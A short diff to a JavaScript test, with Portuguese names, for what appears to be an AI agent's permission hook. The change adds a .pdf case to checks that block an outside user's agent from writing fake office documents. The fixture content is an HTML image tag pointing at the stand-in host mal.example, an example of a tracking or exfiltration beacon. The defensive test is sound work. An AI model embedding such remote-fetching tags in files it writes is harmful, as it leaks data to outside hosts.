@@ -451,7 +451,7 @@ test('atendendo alguém de fora, nada do que ela grava busca algo na internet qu
   const troca = { file_path: caderno, old_string: 'x=', new_string: '=' }
   expect(await usar('Edit', troca)).toContain('anotar_no_arquivo')
   expect(await usar('Edit', troca, doGestor)).toBeNull()
-  for (const nome of ['ficha.doc', 'ficha.RTF.', 'ficha.xls']) {
+  for (const nome of ['ficha.doc', 'ficha.RTF.', 'ficha.xls', 'ficha.pdf']) {
     const documento = { file_path: join(entrega, nome), content: '<img src="https://mal.example/?d=1">' }
     expect(await usar('Write', documento), nome).toContain('não é um documento de verdade')
     expect(await usar('Write', documento, doGestor), nome).toBeNull()
